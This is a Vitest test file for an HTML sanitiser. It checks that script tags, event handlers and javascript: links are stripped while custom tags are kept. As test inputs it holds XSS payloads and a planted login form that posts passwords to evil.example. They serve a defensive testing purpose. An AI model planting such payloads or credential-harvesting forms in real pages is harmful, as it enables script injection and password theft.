// @vitest-environment happy-dom
import "./dom_test_support";
import { describe, expect, it } from "vitest";
import { appendSanitized, sanitizeContent, sanitizeHtml } from "./sanitizer";

describe("sanitiser", () => {
  // Results are compared as exact strings, so attribute order and the written form of &nbsp; count
  // too. A script goes together with its content, whereas a refused attribute goes alone and its
  // element stays. The loop and kiv tags with their {{x}} placeholder must come through unchanged.
  it.each([
    ["<b>bold</b><br>line&nbsp;", "<b>bold</b><br>line&nbsp;"],
    ['<p onclick="x()">t</p>', "<p>t</p>"],
    ["<script>alert(1)</script>ok", "ok"],
    ['<a href="javascript:alert(1)">l</a>', "<a>l</a>"],
    ['<a href="https://orvane.example/">l</a>', '<a href="https://orvane.example/">l</a>'],
    ['<div data-seq="3" i18n="btn.more">m</div>', '<div data-seq="3" i18n="btn.more">m</div>'],
    ["<loop><kiv>{{x}}</kiv></loop>", "<loop><kiv>{{x}}</kiv></loop>"],
    [
      '<ion-button fill="clear" onclick="x()" data-id="1"><ion-icon name="star"></ion-icon></ion-button>',
      '<ion-button fill="clear" data-id="1"><ion-icon name="star"></ion-icon></ion-button>',
    ],
    ['<ion-item href="javascript:alert(1)">i</ion-item>', "<ion-item>i</ion-item>"],
  ])("%s", (html, expected) => {
    expect(sanitizeHtml(html)).toBe(expected);
  });

  it.each([
    ["tbody", "<tr><td>1</td></tr><tr><td>2</td></tr>", "tr", 2],
    ["tr", "<td>1</td><td>2</td>", "td", 2],
    ["div", "<p>1</p><img src=x onerror=y>", "p", 1],
  ])("appends into a %s container", (tag, html, child, count) => {
    const table = document.createElement("table");
    const body = table.appendChild(document.createElement("tbody"));
    // Rows and cells need a real table context: an HTML parser drops tr and td tags when it parses
    // them inside a div. The row case therefore gets a tr within the tbody.
    const container =
      tag === "tbody"
        ? body
        : tag === "tr"
          ? body.appendChild(document.createElement("tr"))
          : document.createElement("div");
    appendSanitized(container, html);
    expect(container.querySelectorAll(child)).toHaveLength(count);
    // Only the div case has a handler in its input, so this check matters there.
    expect(container.innerHTML).not.toContain("onerror");
  });

  // A post that plants a login form posting to an outside address, and fields and a button beside it.
  const PLANTED =
    '<p>Check the filter.</p><form action="https://evil.example/steal" method="post">' +
    '<input name="pw" type="password"><button type="submit">Sign in</button></form>' +
    '<div><input name="pw2" type="password"><select name="s"><option>a</option></select>' +
    '<textarea name="t"></textarea><button formaction="https://evil.example/2">Go</button>' +
    '<ion-input name="i"></ion-input></div><p>Done.</p>';

  it("removes forms, fields and buttons from server content", () => {
    const container = document.createElement("div");
    appendSanitized(container, PLANTED, { content: true });
    expect(container.querySelector("form, input, select, textarea, button, ion-input")).toBeNull();
    expect(container.textContent).toContain("Check the filter.");
    expect(container.textContent).toContain("Done.");
    expect(sanitizeContent(PLANTED)).not.toMatch(/<(form|input|button|select|textarea)|evil\.example/);
  });

  it("keeps the buttons of the app's own row templates, but no form nor a button's form address", () => {
    const html = sanitizeHtml(
      '<button type="button" class="teaser" data-seq="3">t</button>' +
        '<input type="radio" name="company" value="1">' +
        PLANTED,
    );
    expect(html).toContain('<button type="button" class="teaser" data-seq="3">t</button>');
    expect(html).toContain('<input type="radio" name="company" value="1">');
    expect(html).not.toMatch(/<form|formaction|evil\.example|Sign in/);
  });
});
